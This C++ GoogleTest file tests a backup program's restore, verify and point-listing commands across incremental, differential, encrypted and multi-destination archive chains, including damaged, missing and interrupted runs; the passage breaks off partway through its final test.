// Restore and verify as a user runs them: chains of archives made by real runs of the program
// over a tree that changes between runs, every point brought back and compared with the tree as
// it was, also with the program folder gone; damaged, missing and crafted archives.
#include <gtest/gtest.h>
#include <unistd.h>

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QProcessEnvironment>
#include <QRandomGenerator>
#include <QThread>
#include <atomic>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <thread>
#include <vector>

#include "common/ftp_test_server.h"
#include "common/task_sources.h"
#include "common/test_servers.h"
#include "common/test_util.h"
#include "core/store_fixture.h"
#include "core/zip_readers.h"
#include "gui/gui_fixture.h"
#include "platform/dbf_table.h"
#include "settings/ui_texts.h"
#include "store/schema.h"

namespace fs = std::filesystem;

namespace {

struct FileState {
  std::string data;
  long long mtime_ns = 0;
  bool operator==(const FileState&) const = default;
};
// Files under a folder by their path below it, in the file system's bytes.
using Snapshot = std::map<std::string, FileState>;

Snapshot Take(const std::string& root) {
  Snapshot s;
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator(); ++it) {
    if (!it->is_regular_file()) continue;
    std::ifstream in(it->path(), std::ios::binary);
    FileState f;
    f.data.assign(std::istreambuf_iterator<char>(in), {});
    f.mtime_ns = std::chrono::duration_cast<std::chrono::nanoseconds>(
                     std::chrono::file_clock::to_sys(fs::last_write_time(it->path())).time_since_epoch())
                     .count();
    s[it->path().string().substr(root.size())] = f;
  }
  return s;
}

std::string Describe(const Snapshot& a, const Snapshot& b) {
  std::string d;
  for (const auto& [k, v] : a)
    if (!b.count(k))
      d += "only expected: " + k + "\n";
    else if (!(b.at(k) == v))
      d += "differs: " + k + (b.at(k).data == v.data ? " (time)" : " (bytes)") + "\n";
  for (const auto& [k, v] : b)
    if (!a.count(k)) d += "only restored: " + k + "\n";
  return d;
}

void Put(const std::string& path, const std::string& data) {
  fs::create_directories(fs::path(path).parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << data;
}

std::string Text(int kb, char seed) {
  std::string s;
  for (int i = 0; s.size() < static_cast<size_t>(kb) * 1024; ++i) s += "line " + std::to_string(i) + " " + seed + "\n";
  return s;
}

// Waits for the wall clock's next second, so that the next run's archive has a time of its own.
void NextSecond() {
  const qint64 now = QDateTime::currentSecsSinceEpoch();
  while (QDateTime::currentSecsSinceEpoch() == now) QThread::msleep(20);
}

const QString kServerPassword = QStringLiteral("ftp pass");

struct Restore {
  hktest::TempDir dir;
  QString home = dir.Path() + QStringLiteral("/home");
  QString out = dir.Path() + QStringLiteral("/out");
  QString extra = dir.Path() + QStringLiteral("/extra");
  std::string src = QFile::encodeName(dir.Path()).toStdString() + "/src";
  QProcessEnvironment env = QProcessEnvironment::systemEnvironment();

  Restore() {
    for (const QString& d : {home, out, extra}) QDir().mkpath(d);
    fs::create_directories(src);
    hktest::WriteAll(home + QStringLiteral("/setting.ini"), "[start]\nstart_view_zastavka=0\n");
    store::SeedTables(home, nullptr);
    env.remove(QStringLiteral("HOARDKEEP_HOME"));
    env.remove(QStringLiteral("HOARDKEEP_PASSWORD"));
    env.remove(QStringLiteral("DISPLAY"));
    env.remove(QStringLiteral("WAYLAND_DISPLAY"));
  }
  // The temporary folder's own removal passes over names that are not UTF-8.
  ~Restore() {
    std::error_code ec;
    fs::remove_all(QFile::encodeName(dir.Path()).toStdString(), ec);
  }

  // Saves the task as the editor would: its sources the whole src folder.
  // ftpPort > 0: also uploaded to the "nightly" folder of that FTP server; cd: also burnt;
  // hdd false: no save folder.
  void SetTask(const QString& name, int type, bool paths, const QString& password, bool copy, int ftpPort = 0,
               bool cd = false, bool aes = false, bool hdd = true) {
    const SystemClock clock;
    EventLog log(clock);
    TaskStore db(home + QLatin1Char('/'), log, clock);
    TaskRecord r;
    r.name = name;
    r.schedule_type = SCHEDULE_DAILY;
    r.schedule_time = QStringLiteral("23:59:59");
    r.save_folder = out;
    r.destinations.saveFolder = hdd ? 1 : 0;
    r.destinations.folders = copy ? 1 : 0;
    r.backup_mode = type;
    r.keep_folders = paths ? 1 : 0;
    r.password = password;
    r.aes = aes ? 1 : 0;
    r.no_compress_types = kDefaultNoCompress;
    r.destinations.ftp = ftpPort > 0 ? 1 : 0;
    r.ftp_address = ftp_address;
    r.ftp_port = ftpPort;
    r.ftp_login = ftp_login;
    r.ftp_password = ftp_password;
    r.ftp_folder = QStringLiteral("nightly");
    r.destinations.disc = cd ? 1 : 0;
    r.burn_device = burn_device;
    r.stale_days = stale_days;
    const QStringList sources{QFile::decodeName(QByteArray::fromStdString(src)) + QStringLiteral("/*.*p")};
    const QStringList copies = copy ? QStringList{extra} : QStringList{};
    ASSERT_EQ(db.ReopenTaskList(), 0);
    for (const TaskListRow& row : db.TaskListRows(UiTexts().schedule_captions))
      if (row.caption == name) {
        r.id = row.task_id;
        ASSERT_EQ(db.UpdateTask(hktest::WithSources(r, sources, copies, row.task_id)), 0);
        return;
      }
    ASSERT_EQ(db.InsertTask(hktest::WithSources(r, sources, copies)), 0);
  }

  int Run(const QStringList& args, QByteArray* text = nullptr, bool programFolder = true) {
    QProcess p;
    p.setProcessEnvironment(env);
    QStringList all = args;
    if (programFolder) all << QStringLiteral("--program-folder") << home;
    p.start(QStringLiteral(HK_BINARY), all);
    if (!p.waitForStarted(5000) || !p.waitForFinished(120000)) return -100;
    if (text) *text = p.readAllStandardOutput() + p.readAllStandardError();
    return p.exitCode();
  }

  // One run of the task; the time of its archive as --at takes it.
  QString RunTask(const QString& name) {
    NextSecond();
    const QStringList before = QDir(out).entryList({QStringLiteral("*.zip")});
    QByteArray text;
    EXPECT_EQ(Run({QStringLiteral("--run-task"), name}, &text), 0) << text.toStdString();
    QStringList now = QDir(out).entryList({QStringLiteral("*.zip")});
    for (const QString& b : before) now.removeAll(b);
    EXPECT_EQ(now.size(), 1) << text.toStdString();
    if (now.isEmpty()) return {};
    last_archive = out + QLatin1Char('/') + now.first();
    const QString stamp = now.first().section(QLatin1Char('_'), -2);
    return stamp.left(10) + QLatin1Char(' ') + stamp.mid(11, 8).replace(QLatin1Char('-'), QLatin1Char(':'));
  }

  // Restores a point under a new folder and reads back what came under the source's path.
  Snapshot RestoreAt(const QString& task, const QString& at, QStringList extraArgs = {}, int* code = nullptr,
                     QByteArray* text = nullptr) {
    const QString to = dir.Path() + QStringLiteral("/r") + QString::number(++restores);
    QStringList args{QStringLiteral("--restore"), task, QStringLiteral("--to"), to};
    if (!at.isEmpty()) args << QStringLiteral("--at") << at;
    args << extraArgs;
    QByteArray t;
    const int rc = Run(args, &t, !args.contains(QStringLiteral("--restore-from")));
    if (code)
      *code = rc;
    else
      EXPECT_EQ(rc, 0) << t.toStdString();
    if (text) *text = t;
    last_to = to;
    return Take(QFile::encodeName(to).toStdString() + src);
  }

  QString last_archive, last_to;
  int restores = 0;
  // The task's server: an FTP server of the test's, or a bucket's address and keys.
  QString ftp_address = QStringLiteral("127.0.0.1"), ftp_login = QStringLiteral("backup"),
          ftp_password = kServerPassword;
  QString burn_device;  // the task's drive, "H,T,U name"; empty: the first one found
  int stale_days = 0;
};

}  // namespace

// An incremental chain with paths, copied to an additional folder: every point comes back as the
// tree was, from the program's own records and from the archives alone.
TEST(Restore, IncrementalChainEveryPointAlsoWithoutTheProgramFolder) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), true);
  Put(s + "/a.txt", "first");
  Put(s + "/docs/b.txt", Text(40, 'b'));
  Put(s + "/docs/old/c.txt", "old");
  Put(s + "/gone/x.txt", "goes with its folder");
  Put(s + "/big.txt", Text(6000, 'g'));  // inflated in pieces
  Put(s + "/noise.bin", hktest::Noise(5 << 20, 7).toStdString());
  std::vector<std::pair<QString, Snapshot>> points;
  points.emplace_back(h.RunTask(QStringLiteral("Docs")), Take(s));

  Put(s + "/a.txt", "second, longer");
  Put(s + "/new.txt", "added");
  fs::remove(s + "/docs/old/c.txt");
  points.emplace_back(h.RunTask(QStringLiteral("Docs")), Take(s));

  fs::rename(s + "/docs/b.txt", s + "/docs/b2.txt");
  fs::remove_all(s + "/gone");
  Put(s + "/Папка/файл.txt", "кириллица");
  Put(s + "/bad\xff\xfe name.bin", "not UTF-8");
  points.emplace_back(h.RunTask(QStringLiteral("Docs")), Take(s));

  Put(s + "/big.txt", Text(6100, 'h'));
  points.emplace_back(h.RunTask(QStringLiteral("Docs")), Take(s));
  const QString newest = h.last_archive;

  // Points, newest first, each complete.
  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Docs")}, &text), 0);
  const QStringList lines = QString::fromUtf8(text).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
  ASSERT_EQ(lines.size(), 5) << text.toStdString();
  EXPECT_TRUE(lines[1].startsWith(points[3].first + QStringLiteral("\tincremental\t"))) << lines[1].toStdString();
  EXPECT_TRUE(lines[4].endsWith(QStringLiteral("\tcomplete"))) << lines[4].toStdString();
  EXPECT_EQ(lines[1].count(QStringLiteral(".zip")), 5) << "the point and its chain of four";
  EXPECT_TRUE(lines[1].contains(QStringLiteral("\t") + h.out + QStringLiteral(", ") + h.extra + QStringLiteral("\t")))
      << "found in both folders";

  for (const auto& [at, snapshot] : points) {
    SCOPED_TRACE(at.toStdString());
    QByteArray said;
    int rc = 0;
    const Snapshot got = h.RestoreAt(QStringLiteral("Docs"), at, {}, &rc, &said);
    EXPECT_EQ(rc, 0) << said.toStdString();
    EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
  }

  // Independent readers take the newest archive; unpacked by hand it gives one extra file.
  QByteArray why;
  EXPECT_TRUE(hktest::ReadersAccept(newest, QString(), &why)) << why.toStdString();
  EXPECT_EQ(hktest::RunTool(QStringLiteral("bsdtar"), {QStringLiteral("-tf"), newest}), 0);
  const auto entries = hktest::PythonRead(newest, QString(), true);
  ASSERT_TRUE(entries.contains(hktest::kRestoreIndexName));
  EXPECT_TRUE(entries[hktest::kRestoreIndexName].data.contains("task\tDocs\nmode\tincremental\n"));
  EXPECT_TRUE(entries[hktest::kRestoreIndexName].data.contains("/docs/b2.txt\n"));
  const QString unpacked = h.dir.Path() + QStringLiteral("/unpacked");
  ASSERT_TRUE(hktest::Unpack(QStringLiteral("unzip"), newest, unpacked));
  EXPECT_EQ(QDir(unpacked).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden).size(), 2)
      << "the tree's top folder and the index";

  // A damaged entry in the save folder is taken from the copy in the additional folder.
  const QString first = QDir(h.out).entryList({QStringLiteral("*.zip")}, QDir::Files, QDir::Name).first();
  {
    QFile damaged(h.out + QLatin1Char('/') + first);
    ASSERT_TRUE(damaged.open(QIODevice::ReadWrite));
    damaged.seek(damaged.size() / 2);  // inside the noise, stored as it is
    damaged.write("DAMAGE");
  }
  int code = 0;
  Snapshot got = h.RestoreAt(QStringLiteral("Docs"), QString(), {}, &code, &text);
  EXPECT_EQ(code, 0) << text.toStdString();
  EXPECT_TRUE(text.contains("; it is taken from the copy " + (h.extra + QLatin1Char('/') + first).toUtf8()))
      << text.toStdString();
  EXPECT_TRUE(got == points[3].second) << Describe(points[3].second, got);

  // The program folder is gone: the additional folder alone brings back the newest point and,
  // with --at, an older one.
  ASSERT_TRUE(QDir(h.home).removeRecursively());
  const QStringList from{QStringLiteral("--restore-from"), h.extra};
  got = h.RestoreAt(QStringLiteral("Docs"), QString(), from);
  EXPECT_TRUE(got == points[3].second) << Describe(points[3].second, got);
  got = h.RestoreAt(QStringLiteral("Docs"), points[1].first, from);
  EXPECT_TRUE(got == points[1].second) << Describe(points[1].second, got);

  // A damaged archive in the middle: verify names it; the restore names the files it cannot
  // take and brings back the rest.
  QStringList inExtra = QDir(h.extra).entryList({QStringLiteral("*.zip")}, QDir::Files, QDir::Name);
  ASSERT_EQ(inExtra.size(), 4);
  {
    QFile first(h.extra + QLatin1Char('/') + inExtra[0]);
    ASSERT_TRUE(first.open(QIODevice::ReadWrite));
    first.seek(first.size() / 2);  // inside the noise, stored as it is
    first.write("DAMAGE");
  }
  EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Docs"), QStringLiteral("--restore-from"), h.extra},
                  &text, false),
            3)
      << text.toStdString();
  EXPECT_TRUE(text.contains(
                  (inExtra[0] + QStringLiteral(" in ") + QDir::cleanPath(h.extra) + QStringLiteral(": '")).toUtf8()) &&
              text.contains("noise.bin' is damaged"))
      << text.toStdString();
  EXPECT_TRUE(text.contains("3 archive(s) sound, 1 damaged, 0 missing")) << text.toStdString();
  got = h.RestoreAt(QStringLiteral("Docs"), QString(), from, &code, &text);
  EXPECT_EQ(code, 3) << text.toStdString();
  EXPECT_TRUE(text.contains("is damaged")) << text.toStdString();
  Snapshot expected = points[3].second;
  expected.erase("/noise.bin");
  EXPECT_TRUE(got == expected) << Describe(expected, got);
  EXPECT_EQ(QDir(h.last_to + QFile::decodeName(QByteArray::fromStdString(h.src)))
                .entryList({QStringLiteral("*.hkpart")}, QDir::Files | QDir::Hidden)
                .size(),
            0);

  // A missing archive in the middle: the point says what it lacks.
  ASSERT_TRUE(QFile::remove(h.extra + QLatin1Char('/') + inExtra[2]));
  ASSERT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Docs"), QStringLiteral("--restore-from"), h.extra},
                  &text, false),
            0);
  EXPECT_TRUE(text.contains(("incomplete, missing: " + inExtra[2]).toUtf8())) << text.toStdString();
  EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Docs"), QStringLiteral("--restore-from"), h.extra},
                  &text, false),
            3);
  EXPECT_TRUE(text.contains(("Missing: " + inExtra[2] + "\n").toUtf8())) << text.toStdString();
}

// The history's dates moved back, as days passing would move them.
void AgeHistory(const QString& home, int days) {
  platform::DbfTable t;
  ASSERT_TRUE(t.Open(platform::DbfTable::FindTableFile(home, QStringLiteral("HSTF")), true, nullptr));
  const int date = t.FieldIndex(QStringLiteral("DT_RUN"));
  for (int rec = 0; rec < t.RecordCount(); ++rec) {
    const QDate was = t.ReadDate(rec, date);
    if (was.isValid()) {
      ASSERT_TRUE(t.WriteDate(rec, date, was.addDays(-days), nullptr));
    }
  }
}

// An incremental task with an age rule, run by the built program while its backups age: the rule
// never takes an archive a kept point needs, the run after the chain's base falls due starts a new
// chain, the old chain then goes whole, and every point left restores from each folder alone.
TEST(Restore, AnAgeRuleKeepsEveryChainWholeAndOldChainsGo) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), true);
  ASSERT_TRUE(hktest::PatchTask(h.home, 1, "TYP_DEL_AR", QString::number(REMOVAL_OLDER_DAYS)));
  ASSERT_TRUE(hktest::PatchTask(h.home, 1, "WDD_ARCH", QStringLiteral("7 days")));
  Put(s + "/a.txt", "first");
  Put(s + "/b.txt", Text(30, 'b'));
  Put(s + "/c.txt", "stays as it was");
  std::map<QString, Snapshot> points;  // by archive time
  auto runAndCheck = [&](const char* what) {
    SCOPED_TRACE(what);
    const QString at = h.RunTask(QStringLiteral("Docs"));
    points[at] = Take(s);
    for (const QString& folder : {h.out, h.extra}) {
      SCOPED_TRACE(folder.toStdString());
      QByteArray text;
      EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Docs"), QStringLiteral("--restore-from"), folder},
                      &text, false),
                0)
          << text.toStdString();
      for (const QString& name : QDir(folder).entryList({QStringLiteral("*.zip")})) {
        const QString stamp = name.section(QLatin1Char('_'), -2);
        const QString time =
            stamp.left(10) + QLatin1Char(' ') + stamp.mid(11, 8).replace(QLatin1Char('-'), QLatin1Char(':'));
        ASSERT_TRUE(points.count(time)) << name.toStdString();
        const Snapshot got = h.RestoreAt(QStringLiteral("Docs"), time, {QStringLiteral("--restore-from"), folder});
        EXPECT_TRUE(got == points[time]) << name.toStdString() << "\n" << Describe(points[time], got);
      }
    }
  };
  runAndCheck("the first run: full");
  Put(s + "/a.txt", "second");
  runAndCheck("an incremental one");
  AgeHistory(h.home, 5);
  Put(s + "/b.txt", Text(31, 'B'));
  runAndCheck("five days later: the chain is young enough");
  ASSERT_EQ(QDir(h.out).entryList({QStringLiteral("*.zip")}).size(), 3);
  AgeHistory(h.home, 5);
  Put(s + "/a.txt", "third");
  runAndCheck("ten days after the first: a new chain, the old one kept for its young point");
  EXPECT_EQ(QDir(h.out).entryList({QStringLiteral("*.zip")}).size(), 4);
  int packed = 0;
  for (const QString& name : hktest::PythonRead(h.last_archive).keys()) packed += name.endsWith(QStringLiteral(".txt"));
  EXPECT_EQ(packed, 3) << "the new chain's first archive takes every file";
  AgeHistory(h.home, 4);
  Put(s + "/c.txt", "changed at last");
  runAndCheck("four days on: the old chain goes whole, the new one goes on");
  for (const QString& folder : {h.out, h.extra})
    EXPECT_EQ(QDir(folder).entryList({QStringLiteral("*.zip")}).size(), 2) << folder.toStdString();
}

// Two tasks over one folder, run in turns with edits between: each task's every point comes back
// as the folder was, whatever the other task took meanwhile.
TEST(Restore, TwoTasksOverOneFolderInTurnsEveryPointOfEachRestores) {
  EnsureApp();
  struct Case {
    const char* what;
    int nightly, weekly;
  } cases[] = {
      {"two incremental tasks", BACKUP_INCREMENTAL, BACKUP_INCREMENTAL},
      {"an incremental and a differential task", BACKUP_INCREMENTAL, BACKUP_DIFFERENTIAL},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Restore h;
    const std::string& s = h.src;
    h.SetTask(QStringLiteral("Nightly"), c.nightly, true, QString(), false);
    h.SetTask(QStringLiteral("Weekly"), c.weekly, true, QString(), false);
    Put(s + "/a.txt", "first");
    Put(s + "/docs/b.txt", Text(20, 'b'));
    Put(s + "/docs/c.txt", "c");
    const std::vector<std::function<void()>> edits{
        [&] { Put(s + "/a.txt", "second"); },
        [&] {
          Put(s + "/new.txt", "added");
          fs::remove(s + "/docs/c.txt");
        },
        [&] { Put(s + "/docs/b.txt", Text(21, 'B')); },
        [&] { Put(s + "/a.txt", "third, longer"); },
    };
    std::map<QString, std::vector<std::pair<QString, Snapshot>>> points;
    size_t edit = 0;
    // N and W: a run of either task; e: the next edit.
    for (const char step : std::string("NWeNWeWNeNeWN")) {
      if (step == 'e') {
        edits[edit++]();
        continue;
      }
      const QString task = step == 'N' ? QStringLiteral("Nightly") : QStringLiteral("Weekly");
      points[task].emplace_back(h.RunTask(task), Take(s));
    }
    for (const auto& [task, list] : points)
      for (const auto& [at, snapshot] : list) {
        SCOPED_TRACE((task + QLatin1Char(' ') + at).toStdString());
        const Snapshot got = h.RestoreAt(task, at);
        EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
      }
  }
}

// Runs of two tasks over one folder killed as packing starts, half-way through it and as the
// archive is kept: every archive left is a whole point of its task, and a killed run marks
// nothing that no kept archive holds, so every point of each task restores.
TEST(Restore, KilledRunsOfTwoTasksOverOneFolderLeaveEveryPointWhole) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  h.SetTask(QStringLiteral("Nightly"), BACKUP_INCREMENTAL, true, QString(), false);
  h.SetTask(QStringLiteral("Weekly"), BACKUP_INCREMENTAL, true, QString(), false);
  constexpr long long kNoise = 8 << 20;  // packing it takes a moment
  Put(s + "/a.txt", "first");
  Put(s + "/noise.bin", hktest::Noise(kNoise, 1).toStdString());
  enum class KillAt { PackingStarts, PackingHalfWay, ArchiveKept, Never };
  const struct Step {
    const char* task;
    KillAt at;
  } steps[] = {
      {"Nightly", KillAt::ArchiveKept},    {"Weekly", KillAt::PackingStarts}, {"Weekly", KillAt::ArchiveKept},
      {"Nightly", KillAt::PackingHalfWay}, {"Nightly", KillAt::Never},        {"Weekly", KillAt::PackingHalfWay},
      {"Weekly", KillAt::Never},           {"Nightly", KillAt::ArchiveKept},  {"Nightly", KillAt::Never},
  };
  auto zips = [&] { return QDir(h.out).entryList({QStringLiteral("*.zip")}, QDir::Files); };
  std::map<QString, std::vector<std::pair<QString, Snapshot>>> points;
  int n = 0;
  for (const Step& step : steps) {
    const QString task = QLatin1String(step.task);
    SCOPED_TRACE(std::to_string(++n) + " " + step.task);
    Put(s + "/a.txt", "edit " + std::to_string(n));
    if (n % 3 == 0) Put(s + "/noise.bin", hktest::Noise(kNoise, n).toStdString());
    const Snapshot now = Take(s);
    const QStringList before = zips();
    NextSecond();
    QProcess p;
    p.setProcessEnvironment(h.env);
    p.start(QStringLiteral(HK_BINARY),
            {QStringLiteral("--run-task"), task, QStringLiteral("--program-folder"), h.home});
    ASSERT_TRUE(p.waitForStarted(5000));
    while (step.at != KillAt::Never && !p.waitForFinished(1)) {
      const QStringList parts = QDir(h.out).entryList({QStringLiteral("*.hkpart")}, QDir::Files | QDir::Hidden);
      const bool hit = step.at == KillAt::PackingStarts ? !parts.isEmpty()
                       : step.at == KillAt::PackingHalfWay
                           ? !parts.isEmpty() && QFileInfo(h.out + QLatin1Char('/') + parts[0]).size() > kNoise / 2
                           : zips().size() > before.size();
      if (hit) {
        ::kill(static_cast<pid_t>(p.processId()), SIGKILL);
        break;
      }
    }
    ASSERT_TRUE(p.waitForFinished(120000));
    if (step.at == KillAt::Never) {
      EXPECT_EQ(p.exitCode(), 0) << p.readAll().toStdString();
    }
    QStringList made = zips();
    for (const QString& b : before) made.removeAll(b);
    ASSERT_LE(made.size(), 1);
    const bool killedWhilePacking = p.exitStatus() == QProcess::CrashExit && step.at != KillAt::ArchiveKept;
    if (step.at == KillAt::Never || killedWhilePacking) {
      EXPECT_EQ(made.size(), killedWhilePacking ? 0 : 1);
    }
    if (made.isEmpty()) continue;
    QString stamp = made[0].section(QLatin1Char('_'), -2);
    points[task].emplace_back(
        stamp.left(10) + QLatin1Char(' ') + stamp.mid(11, 8).replace(QLatin1Char('-'), QLatin1Char(':')), now);
  }
  for (const auto& [task, list] : points)
    for (const auto& [at, snapshot] : list) {
      SCOPED_TRACE((task + QLatin1Char(' ') + at).toStdString());
      const Snapshot got = h.RestoreAt(task, at);
      EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
    }
}

// A record of backed-up files as earlier versions kept it, one for the whole program: it cannot
// say which task marked a file, so the first run takes every file and says why; later runs
// compare with the task's own.
TEST(Restore, TheFirstRunAfterARecordOfTheWholeProgramTakesEveryFile) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), false);
  Put(s + "/a.txt", "first");
  Put(s + "/docs/b.txt", Text(20, 'b'));
  const QString state = h.home + QStringLiteral("/archive_state.db");
  // Every file marked as it is now, as a run of the earlier version would have left it.
  const QString old = QStringLiteral(
      "import os, sqlite3, sys\n"
      "db = sqlite3.connect(sys.argv[1])\n"
      "db.execute('CREATE TABLE archived(path BLOB PRIMARY KEY, size INTEGER, mtime INTEGER, ctime INTEGER,"
      " inode INTEGER) WITHOUT ROWID')\n"
      "for top, dirs, files in os.walk(sys.argv[2]):\n"
      "    for f in files:\n"
      "        p = os.path.join(top, f); st = os.stat(p)\n"
      "        db.execute('INSERT INTO archived VALUES(?,?,?,?,?)', (os.fsencode(p), st.st_size, st.st_mtime_ns,"
      " st.st_ctime_ns, st.st_ino))\n"
      "db.commit()\n");
  ASSERT_EQ(hktest::RunTool(QStringLiteral("python3"),
                            {QStringLiteral("-c"), old, state, QFile::decodeName(QByteArray::fromStdString(s))}),
            0);
  NextSecond();
  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--run-task"), QStringLiteral("Docs")}, &text), 0) << text.toStdString();
  EXPECT_EQ(text.count("this backup takes every file"), 1) << text.toStdString();
  const QStringList archives = QDir(h.out).entryList({QStringLiteral("*.zip")});
  ASSERT_EQ(archives.size(), 1);
  const QString first = h.out + QLatin1Char('/') + archives[0];
  int files = 0;
  for (const auto& e : hktest::PythonRead(first)) files += e.dir ? 0 : 1;
  EXPECT_EQ(files, 2);
  EXPECT_TRUE(hktest::PythonRead(first, QString(), true)[hktest::kRestoreIndexName].data.contains("\nmode\tfull\n"));
  QByteArray tables;
  ASSERT_EQ(hktest::RunTool(QStringLiteral("python3"),
                            {QStringLiteral("-c"),
                             QStringLiteral("import sqlite3, sys\n"
                                            "db = sqlite3.connect(sys.argv[1])\n"
                                            "print(sorted(r[0] for r in db.execute(\"SELECT name FROM sqlite_master"
                                            " WHERE type = 'table'\")))\n"),
                             state},
                            &tables),
            0);
  EXPECT_FALSE(tables.contains("'archived'")) << tables.toStdString();
  const Snapshot firstPoint = Take(s);

  // The next run takes what changed since, and says nothing of the record.
  Put(s + "/a.txt", "second");
  const QString second = h.RunTask(QStringLiteral("Docs"));
  files = 0;
  for (const auto& e : hktest::PythonRead(h.last_archive)) files += e.dir ? 0 : 1;
  EXPECT_EQ(files, 1);
  EXPECT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Docs")}, &text), 0);
  EXPECT_EQ(text.count("\tcomplete"), 2) << text.toStdString();
  Snapshot got = h.RestoreAt(QStringLiteral("Docs"), second);
  EXPECT_TRUE(got == Take(s)) << Describe(Take(s), got);
  QString stamp = archives[0].section(QLatin1Char('_'), -2);
  got = h.RestoreAt(QStringLiteral("Docs"),
                    stamp.left(10) + QLatin1Char(' ') + stamp.mid(11, 8).replace(QLatin1Char('-'), QLatin1Char(':')));
  EXPECT_TRUE(got == firstPoint) << Describe(firstPoint, got);
}

// A run that finds nothing new is complete whatever the task sends its backups to, and its
// points still restore.
TEST(Restore, ARunWithNothingNewIsCompleteForEveryDestination) {
  EnsureApp();
  struct Case {
    const char* what;
    bool hdd, ftp, cd, copy;
  } cases[] = {
      {"additional folder only", false, false, false, true},
      {"FTP, disc and additional folder", false, true, true, true},
      {"save folder, FTP, disc and additional folder", true, true, true, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Restore h;
    const std::string& s = h.src;
    hktest::FtpTestServer ftp(h.dir.Path() + QStringLiteral("/ftp.log"),
                              {{QStringLiteral("backup"), kServerPassword, h.dir.Path() + QStringLiteral("/ftproot")}});
    ASSERT_GT(ftp.Port(), 0);
    h.env.insert(QStringLiteral("HOARDKEEP_EXTRA_DRIVES"), QStringLiteral("stdio:") + h.dir.Path() + "/disc.iso");
    h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), c.copy, c.ftp ? ftp.Port() : 0, c.cd, false,
              c.hdd);
    ASSERT_TRUE(hktest::PatchTask(h.home, 1, "AUTO_DEL", QStringLiteral("1")));
    Put(s + "/a.txt", "first");
    Put(s + "/docs/b.txt", Text(20, 'b'));
    QByteArray text;
    ASSERT_EQ(h.Run({QStringLiteral("--run-task"), QStringLiteral("Docs")}, &text), 0) << text.toStdString();
    const Snapshot before = Take(s);
    NextSecond();
    EXPECT_EQ(h.Run({QStringLiteral("--run-task"), QStringLiteral("Docs")}, &text), 0) << text.toStdString();
    EXPECT_TRUE(text.contains("Nothing has changed since the last backup")) << text.toStdString();
    ASSERT_EQ(h.Run({QStringLiteral("--list-tasks")}, &text), 0);
    EXPECT_TRUE(text.contains("\tCompletely executed")) << text.toStdString();
    const Snapshot got = h.RestoreAt(QStringLiteral("Docs"), QString());
    EXPECT_TRUE(got == before) << Describe(before, got);
  }
}

// A differential chain, encrypted, names stored without folders: each point comes back to its
// original paths; a wrong password writes nothing.
TEST(Restore, DifferentialChainWithPassword) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  const QString password = QStringLiteral("s3cret pass");
  h.SetTask(QStringLiteral("Diff"), BACKUP_FULL, false, password, false);
  Put(s + "/one.txt", "one");
  Put(s + "/sub/two.txt", Text(20, 't'));
  Put(s + "/sub/deep/three.txt", "three");
  std::vector<std::pair<QString, Snapshot>> points;
  points.emplace_back(h.RunTask(QStringLiteral("Diff")), Take(s));
  h.SetTask(QStringLiteral("Diff"), BACKUP_DIFFERENTIAL, false, password, false);
  Put(s + "/one.txt", "one, edited");
  Put(s + "/sub/four.txt", "four");
  points.emplace_back(h.RunTask(QStringLiteral("Diff")), Take(s));
  fs::remove(s + "/sub/two.txt");
  Put(s + "/sub/deep/three.txt", "three, edited");
  points.emplace_back(h.RunTask(QStringLiteral("Diff")), Take(s));

  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Diff")}, &text), 0);
  EXPECT_TRUE(text.contains("\tdifferential\t")) << text.toStdString();
  for (const auto& [at, snapshot] : points) {
    SCOPED_TRACE(at.toStdString());
    const Snapshot got = h.RestoreAt(QStringLiteral("Diff"), at);
    EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
  }
  QByteArray why;
  EXPECT_TRUE(hktest::ReadersAccept(h.last_archive, password, &why)) << why.toStdString();
  EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Diff")}, &text), 0) << text.toStdString();

  // From the archives alone the password comes from the environment.
  const QStringList from{QStringLiteral("--restore-from"), h.out};
  h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), password);
  Snapshot got = h.RestoreAt(QStringLiteral("Diff"), points[1].first, from);
  EXPECT_TRUE(got == points[1].second) << Describe(points[1].second, got);
  h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), QStringLiteral("wrong"));
  int code = 0;
  got = h.RestoreAt(QStringLiteral("Diff"), QString(), from, &code, &text);
  EXPECT_EQ(code, 2) << text.toStdString();
  EXPECT_TRUE(text.contains("The password is wrong")) << text.toStdString();
  EXPECT_TRUE(got.empty()) << Describe({}, got);
  EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Diff"), QStringLiteral("--restore-from"), h.out}, &text,
                  false),
            2)
      << text.toStdString();

